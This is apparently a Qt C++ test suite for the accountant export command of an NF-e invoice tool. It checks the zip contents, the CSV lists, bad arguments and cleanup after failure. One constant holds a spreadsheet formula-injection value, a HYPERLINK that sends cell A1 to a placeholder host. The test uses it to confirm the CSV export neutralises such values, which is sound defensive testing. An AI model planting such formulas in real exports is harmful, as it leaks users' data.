// The accountant's export: kesta-cli exportar over imported notes, read back with unzip (an
// independent reader): every stored XML byte for byte in its recipient/month folder, notas.csv line
// for line what `kesta-cli notas --csv` gives for the period, the notes without XML listed; and the
// export itself cancelled or failing without leaving a file.

#include "common/xmlstorepath.h"
#include "documents/nfeimport.h"
#include "export/accountantexport.h"

#include "support/clirun.h"
#include "support/dbfixture.h"
#include "support/nfegen.h"

#include <QDir>
#include <QDirIterator>
#include <QFile>
#include <QFileInfo>
#include <QProcess>
#include <QSet>
#include <QTemporaryDir>
#include <QTest>

#include <unistd.h>

#include <utility>

using namespace kesta;

namespace {

// Recipient numbers for the two clients. The Note table below spells them as text
// ("11444777000161", "12345678000195"), so the two forms must stay equal. A gets notes 101 to 103
// and the summary row; B gets 104 and 105.
constexpr qint64 kRecipientA = 11444777000161LL;
constexpr qint64 kRecipientB = 12345678000195LL;
// Key of the summary row that initTestCase inserts straight into NOTA with no XML behind it.
// exportsThePeriod finds that row's CSV line by comparing cell 13 with this value.
const QString kSummaryKey = QStringLiteral("35230511222333000181550010000099991000099990");
// An issuer name a spreadsheet would run as a formula.
const QString kFormulaName = QStringLiteral("=HYPERLINK(\"http://exemplo.invalid/?d=\"&A1;\"Abrir\")");

// Runs an external program and waits up to 60 seconds. Returns only its standard output; stderr is
// dropped. When code is given, it receives the exit code, or -1 if the process did not exit
// normally.
QByteArray tool(const QString &program, const QStringList &args, int *code = nullptr)
{
    QProcess p;
    p.start(program, args);
    p.waitForFinished(60000);
    if (code)
        *code = p.exitStatus() == QProcess::NormalExit ? p.exitCode() : -1;
    return p.readAllStandardOutput();
}

// Member names as printed by `unzip -Z1`, one per line. They are sorted so the comparison does not
// depend on the order of entries inside the archive.
QStringList entries(const QString &zip)
{
    QStringList names
        = QString::fromUtf8(tool(QStringLiteral("unzip"), { QStringLiteral("-Z1"), zip })).split(QLatin1Char('\n'), Qt::SkipEmptyParts);
    names.sort();
    return names;
}

// `unzip -p` writes the member's bytes to stdout without conversion, so the result can be compared
// byte for byte with the store's file.
QByteArray entry(const QString &zip, const QString &name)
{
    return tool(QStringLiteral("unzip"), { QStringLiteral("-p"), zip, name });
}

// The cells of a CSV line (';' between them, RFC 4180 quoting).
QStringList cells(const QString &line)
{
    // Walks the line once, keeping `quoted` true between an opening and a closing quote. A ';'
    // splits cells only outside quotes.
    QStringList out;
    QString cell;
    bool quoted = false;
    for (qsizetype i = 0; i < line.size(); ++i) {
        const QChar c = line.at(i);
        // The doubled-quote test must come before the plain toggle: inside quotes, `""` adds one
        // '"' and skips the second. For example, `"A;""B"""` gives `A;"B"`: the ';' is kept, each
        // `""` becomes '"', and the last '"' closes.
        if (c == QLatin1Char('"') && quoted && i + 1 < line.size() && line.at(i + 1) == QLatin1Char('"'))
            cell += line.at(++i);
        else if (c == QLatin1Char('"'))
            quoted = !quoted;
        else if (c == QLatin1Char(';') && !quoted)
            out << std::exchange(cell, QString());
        else
            cell += c;
    }
    // The last cell has no ';' after it, so it is added here. An empty line therefore yields one
    // empty cell, not an empty list.
    return out << cell;
}

QSet<QString> lines(const QByteArray &csv)
{
    // Records are split on CRLF, and SkipEmptyParts drops the empty piece after a trailing CRLF.
    // The set ignores order, and a duplicated line counts once.
    const QStringList l = QString::fromUtf8(csv).split(QStringLiteral("\r\n"), Qt::SkipEmptyParts);
    return QSet<QString>(l.begin(), l.end());
}

// Hidden entries are included so that a leftover temporary file whose name starts with '.' would
// still show up in the comparisons.
QStringList folderEntries(const QDir &dir)
{
    return dir.entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot);
}

} // namespace

// The slots run in declaration order after initTestCase and share its database, m_stored and
// m_out. exportsThePeriod must run before oneRecipientWithDanfes, because it expects m_out to hold
// only its own zip.
class TestExport : public QObject
{
    Q_OBJECT

    std::unique_ptr<test::DbFixture> m_db;
    // Keys have the form "recipient/YYYY-MM/key.xml" and are made only for notes in May–June. The
    // values stay empty until the import has written the store.
    QHash<QString, QByteArray> m_stored; // expected entry name -> the store's bytes
    // Output folder shared by the export slots. oneRecipientWithDanfes adds b.zip and a temporary
    // danfe.pdf, which it removes again.
    QTemporaryDir m_out;

    test::CliRun cli(const QStringList &args) { return test::runCli(args); }

private slots:
    void initTestCase()
    {
        // KESTA_REQUIRE_DB works on the fixture, so nothing below runs without a database.
        m_db = std::make_unique<test::DbFixture>();
        KESTA_REQUIRE_DB(*m_db);
        QVERIFY(test::DbFixture::addRecipient(m_db->conn(), kRecipientA, QStringLiteral("CLIENTE EXEMPLO SA")).ok());
        QVERIFY(
            test::DbFixture::addRecipient(m_db->conn(), kRecipientB, QStringLiteral("OUTRO CLIENTE LTDA"), QStringLiteral("02CD")).ok());
        struct Note
        {
            int nNF;
            QString dest;
            QString dhEmi;
            bool inPeriod;
        };
        // inPeriod refers to May–June 2023. Note 102 is the last minute of May, 104 the first
        // instant of June, and 105 is 30 April, outside it. 105 still falls inside the April–June
        // range used by oneRecipientWithDanfes.
        const Note notes[] = {
            { 101, QStringLiteral("11444777000161"), QStringLiteral("2023-05-02T08:00:00-03:00"), true },
            { 102, QStringLiteral("11444777000161"), QStringLiteral("2023-05-31T23:59:00-03:00"), true },
            { 103, QStringLiteral("11444777000161"), QStringLiteral("2023-06-15T10:00:00-03:00"), true },
            { 104, QStringLiteral("12345678000195"), QStringLiteral("2023-06-01T00:00:00-03:00"), true },
            { 105, QStringLiteral("12345678000195"), QStringLiteral("2023-04-30T23:00:00-03:00"), false },
        };
        QStringList files;
        for (const Note &n : notes) {
            test::NFeRecipe recipe;
            recipe.nNF = n.nNF;
            recipe.destCnpj = n.dest;
            recipe.dhEmi = n.dhEmi;
            // The same issuer name goes into every note. It holds a ';' and quotes, so a wrong
            // quoting would shift the cells that `cells()` reads.
            recipe.emitName = QStringLiteral("FORNECEDOR; \"ASPAS\" LTDA"); // a name the CSV must quote
            const QString path = m_db->env().path(QStringLiteral("in-%1.xml").arg(n.nNF));
            QFile file(path);
            QVERIFY(file.open(QIODevice::WriteOnly));
            file.write(test::nfeFile(recipe));
            file.close();
            files << path;
            // Out-of-period notes are still written and imported, but they get no expected export
            // entry.
            if (!n.inPeriod)
                continue;
            const QString key = test::nfeKey(recipe);
            // "2023-05-02T08:00:00-03:00".left(7) is "2023-05". The expected name becomes
            // "11444777000161/2023-05/<key>.xml". The month comes from the local date text, not
            // from UTC.
            const QString month = n.dhEmi.left(7);
            m_stored.insert(n.dest + QLatin1Char('/') + month + QLatin1Char('/') + key + QStringLiteral(".xml"), QByteArray());
        }
        documents::NFeImporter importer(m_db->dm());
        // Only a fatal result fails here; problems with single files are not checked.
        QVERIFY(!importer.importFiles(files).fatal);
        // The store's own bytes (the import may have added a declaration) are what must come out.
        for (auto it = m_stored.begin(); it != m_stored.end(); ++it) {
            // section(2) is "<key>.xml", and chopped(4) strips ".xml", leaving the key to look
            // for.
            const QString key = it.key().section(QLatin1Char('/'), 2).chopped(4);
            // The file is searched anywhere under the data folder, so the store's folder layout is
            // not assumed.
            QDirIterator found(m_db->env().dataDir(), { key + QStringLiteral(".xml") }, QDir::Files, QDirIterator::Subdirectories);
            QVERIFY(found.hasNext());
            QFile f(found.next());
            QVERIFY(f.open(QIODevice::ReadOnly));
            it.value() = f.readAll();
            QVERIFY(!it.value().isEmpty());
        }
        // A summary without XML yet, in the period.
        QVERIFY(
            m_db->conn()
                .exec(
                    QStringLiteral(
                        "INSERT INTO NOTA (CPFCNPJ_CLIENTE, CPFCNPJ, RAZAO_SOCIAL, CHAVE, DATA_EMISSAO, VALOR) VALUES (?, ?, ?, ?, ?, 10)"),
                    { kRecipientA, 11222333000181LL, kFormulaName, kSummaryKey, QDateTime(QDate(2023, 5, 20), QTime(9, 0)) })
                .ok());
        // The summary row inserted above has VALOR 10 and the formula-like issuer name that
        // exportsThePeriod reads back.
        QVERIFY(m_out.isValid());
    }

    void exportsThePeriod()
    {
        const QString zip = m_out.filePath(QStringLiteral("maio-junho.zip"));
        // The --de and --ate dates are dd/MM/yyyy and cover May and June.
        const test::CliRun r = cli({ QStringLiteral("exportar"), QStringLiteral("--de"), QStringLiteral("01/05/2023"),
                                     QStringLiteral("--ate"), QStringLiteral("30/06/2023"), QStringLiteral("-o"), zip });
        QVERIFY2(r.code == 0, qPrintable(r.err));
        // 5 notes are the four imported in-period notes plus the summary row. 4 of them have XML
        // and 1 has none.
        QVERIFY2(r.out.contains(QStringLiteral("Notas: 5  XML: 4  Sem XML: 1")), qPrintable(r.out));
        int code = -1;
        // `unzip -tq` checks every member's CRC; exit code 0 means the archive reads cleanly with
        // another zip reader.
        tool(QStringLiteral("unzip"), { QStringLiteral("-tq"), zip }, &code);
        QCOMPARE(code, 0);

        // The expected entries are the four stored XML files plus the two lists, sorted the same
        // way as entries().
        QStringList expected = m_stored.keys();
        expected << QStringLiteral("notas.csv") << QStringLiteral("notas_sem_xml.csv");
        expected.sort();
        QCOMPARE(entries(zip), expected);
        for (auto it = m_stored.cbegin(); it != m_stored.cend(); ++it)
            QVERIFY2(entry(zip, it.key()) == it.value(), qPrintable(it.key()));

        // The CSV is what `notas --csv` lists for the same period, whatever the order.
        const test::CliRun listed = cli({ QStringLiteral("notas"), QStringLiteral("--emissao-de"), QStringLiteral("01/05/2023"),
                                          QStringLiteral("--emissao-ate"), QStringLiteral("30/06/2023"), QStringLiteral("--csv") });
        QCOMPARE(listed.code, 0);
        const QByteArray csv = entry(zip, QStringLiteral("notas.csv"));
        // The first line of the exported CSV must equal the listing's header, CRLF included. The
        // header is cut out with left(indexOf("\r\n") + 2).
        QVERIFY(csv.startsWith(listed.out.toUtf8().left(listed.out.toUtf8().indexOf("\r\n") + 2)));
        QCOMPARE(lines(csv), lines(listed.out.toUtf8()));
        // 6 lines are the header plus five notes.
        QCOMPARE(lines(csv).size(), 6);

        const QSet<QString> missing = lines(entry(zip, QStringLiteral("notas_sem_xml.csv")));
        // 2 lines are the header plus the summary row.
        QCOMPARE(missing.size(), 2);
        // The summary's issuer name reads back as text, its leading "'" keeping a spreadsheet from
        // running it; its value stays a number. The same cell in notas.csv.
        int found = 0;
        // The summary row is looked for in both lists. In each, cell 2 must be the name with a
        // leading "'" and cell 6 the value "10,00". found reaching 2 proves it was seen once per
        // file.
        for (const QSet<QString> &list : { missing, lines(csv) }) {
            for (const QString &l : list) {
                const QStringList c = cells(l);
                if (c.value(13) != kSummaryKey)
                    continue;
                QCOMPARE(c.at(2), QLatin1Char('\'') + kFormulaName);
                QCOMPARE(c.at(6), QStringLiteral("10,00"));
                ++found;
            }
        }
        QCOMPARE(found, 2);
        QCOMPARE(folderEntries(QDir(m_out.path())), QStringList { QStringLiteral("maio-junho.zip") }); // no temporary left
    }

    void oneRecipientWithDanfes()
    {
        // Runs from April to June for recipient B only, given in punctuated form. That yields
        // notes 105 (April) and 104 (June), each with --pdf.
        const QString zip = m_out.filePath(QStringLiteral("b.zip"));
        const test::CliRun r = cli({ QStringLiteral("exportar"), QStringLiteral("--de"), QStringLiteral("01/04/2023"),
                                     QStringLiteral("--ate"), QStringLiteral("30/06/2023"), QStringLiteral("--destinatario"),
                                     QStringLiteral("12.345.678/0001-95"), QStringLiteral("--pdf"), QStringLiteral("-o"), zip });
        QVERIFY2(r.code == 0, qPrintable(r.err));
        const QStringList names = entries(zip);
        QCOMPARE(names.size(), 6); // two notes, each with its PDF, and the two lists
        for (const QString &n : names)
            QVERIFY2(n.startsWith(QLatin1String("12345678000195/2023-0")) || n.startsWith(QLatin1String("notas")), qPrintable(n));
        int pdfs = 0;
        for (const QString &n : names) {
            if (!n.endsWith(QLatin1String(".pdf")))
                continue;
            ++pdfs;
            const QByteArray pdf = entry(zip, n);
            QVERIFY(pdf.startsWith("%PDF-"));
            // pdftotext reads a file, so the PDF is written into m_out and removed after the
            // check.
            QFile f(m_out.filePath(QStringLiteral("danfe.pdf")));
            QVERIFY(f.open(QIODevice::WriteOnly));
            f.write(pdf);
            f.close();
            // The DANFE of that very note: its key, grouped in fours, is printed on it.
            const QString key = n.section(QLatin1Char('/'), 2).chopped(4);
            // simplified() then removing every space joins the key's groups of four back into one
            // string, so it can be compared with the name.
            const QString text = QString::fromUtf8(tool(QStringLiteral("pdftotext"), { f.fileName(), QStringLiteral("-") }))
                                     .simplified()
                                     .remove(QLatin1Char(' '));
            QVERIFY2(text.contains(key), qPrintable(key));
            f.remove();
        }
        QCOMPARE(pdfs, 2);
    }

    void refusesBadArguments_data()
    {
        QTest::addColumn<QStringList>("args");
        // The same path is used by every row, so refusesBadArguments can check that no run created
        // it.
        const QString zip = QStringLiteral("/tmp/kesta-never.zip");
        QTest::newRow("no period") << QStringList { QStringLiteral("-o"), zip };
        // 31/02/2023 is not a calendar date.
        QTest::newRow("bad date") << QStringList { QStringLiteral("--de"),       QStringLiteral("31/02/2023"), QStringLiteral("--ate"),
                                                   QStringLiteral("01/03/2023"), QStringLiteral("-o"),         zip };
        QTest::newRow("no output") << QStringList { QStringLiteral("--de"), QStringLiteral("01/02/2023"), QStringLiteral("--ate"),
                                                    QStringLiteral("01/03/2023") };
        QTest::newRow("bad recipient") << QStringList {
            QStringLiteral("--de"),           QStringLiteral("01/02/2023"), QStringLiteral("--ate"), QStringLiteral("01/03/2023"),
            QStringLiteral("--destinatario"), QStringLiteral("12a45"),      QStringLiteral("-o"),    zip
        };
    }

    void refusesBadArguments()
    {
        QFETCH(QStringList, args);
        const test::CliRun r = cli(QStringList { QStringLiteral("exportar") } + args);
        // Exit code 2 is what each bad-argument row must return. The check after it only shows
        // that no file exists at the output path afterwards.
        QCOMPARE(r.code, 2);
        QVERIFY(!QFile::exists(QStringLiteral("/tmp/kesta-never.zip")));
    }

    // Cancelled half-way, or unable to write: the old file stays as it was and nothing else is left.
    void leavesNoPartialFile()
    {
        // Calls exportNotes directly with hand-built rows instead of using the CLI, so the
        // progress callback can be controlled.
        QTemporaryDir dir;
        const QString zip = dir.filePath(QStringLiteral("out.zip"));
        // A previous export already sits at the target path, so it is possible to see whether a
        // failed run replaces it.
        QFile old(zip);
        QVERIFY(old.open(QIODevice::WriteOnly));
        old.write("the previous export");
        old.close();

        const QString store = dir.filePath(QStringLiteral("store"));
        browsing::NoteRow row;
        row.razaoSocial = QStringLiteral("FORNECEDOR");
        row.cpfcnpj = CpfCnpj::fromNumber(11222333000181LL);
        row.cpfcnpj2 = row.cpfcnpj.text();
        row.cpfcnpjNull = false;
        row.cpfcnpjCliente2 = QStringLiteral("11444777000161");
        QVector<browsing::NoteRow> rows;
        // 50 rows, each with a 20000-byte XML file, give the export enough work for progress to
        // pass 0.1 and 0.5 before it ends. arg(i, 4, 10, '0') pads the number, so i = 7 gives
        // "0007".
        for (int i = 0; i < 50; ++i) {
            row.chave = QStringLiteral("352305112223330001815500100000%1").arg(i, 4, 10, QLatin1Char('0')) + QStringLiteral("1000000000");
            rows << row;
            // Each XML file is placed at the path xmlstore::filePathIn gives for that row, under
            // the store root passed in options.
            const QString path = xmlstore::filePathIn(store, row.razaoSocial, row.cpfcnpj.text(), row.chave);
            QVERIFY(QDir().mkpath(QFileInfo(path).absolutePath()));
            QFile f(path);
            QVERIFY(f.open(QIODevice::WriteOnly));
            f.write(QByteArray(20000, 'x'));
        }
        // The folder must list exactly these two entries after each failed run.
        const QStringList before = { QStringLiteral("out.zip"), QStringLiteral("store") };
        for (bool duringWrite : { false, true }) {
            exporting::ExportOptions options;
            options.output = zip;
            options.storeRoot = store;
            // The callback answers true while done is below its limit: 0.1 in the first pass and
            // 0.5 in the second. Once done reaches the limit it answers false, and both passes
            // must end with the Cancelled error.
            options.progress = [duringWrite](double done) { return duringWrite ? done < 0.5 : done < 0.1; };
            const auto r = exporting::exportNotes(rows, options);
            QVERIFY(!r);
            QCOMPARE(r.error().code, QString::fromLatin1(exporting::exporterror::Cancelled));
            QVERIFY(old.open(QIODevice::ReadOnly));
            QCOMPARE(old.readAll(), QByteArray("the previous export"));
            old.close();
            QCOMPARE(folderEntries(QDir(dir.path())), before);
        }

        exporting::ExportOptions options;
        options.storeRoot = store;
        // The output's parent folder does not exist, which must give the Write error.
        options.output = dir.filePath(QStringLiteral("no-such-folder/out.zip"));
        auto r = exporting::exportNotes(rows, options);
        QVERIFY(!r);
        QCOMPARE(r.error().code, QString::fromLatin1(exporting::exporterror::Write));
        // The owner's write bit is removed from the folder so no file can be created in it.
        // Permissions are restored right after the call so QTemporaryDir can still delete the
        // folder.
        QVERIFY(QFile::setPermissions(dir.path(), QFile::ReadOwner | QFile::ExeOwner));
        options.output = zip;
        r = exporting::exportNotes(rows, options);
        QVERIFY(QFile::setPermissions(dir.path(), QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner));
        // Root is not stopped by permission bits, so the run may succeed there.
        if (::geteuid() != 0) { // root writes anyway
            QVERIFY(!r);
            QCOMPARE(r.error().code, QString::fromLatin1(exporting::exporterror::Write));
        }
        // The folder listing is checked only when the export failed. A successful root run would
        // have replaced out.zip.
        if (!r)
            QCOMPARE(folderEntries(QDir(dir.path())), before);
    }
};

QTEST_GUILESS_MAIN(TestExport)
#include "tst_export.moc"
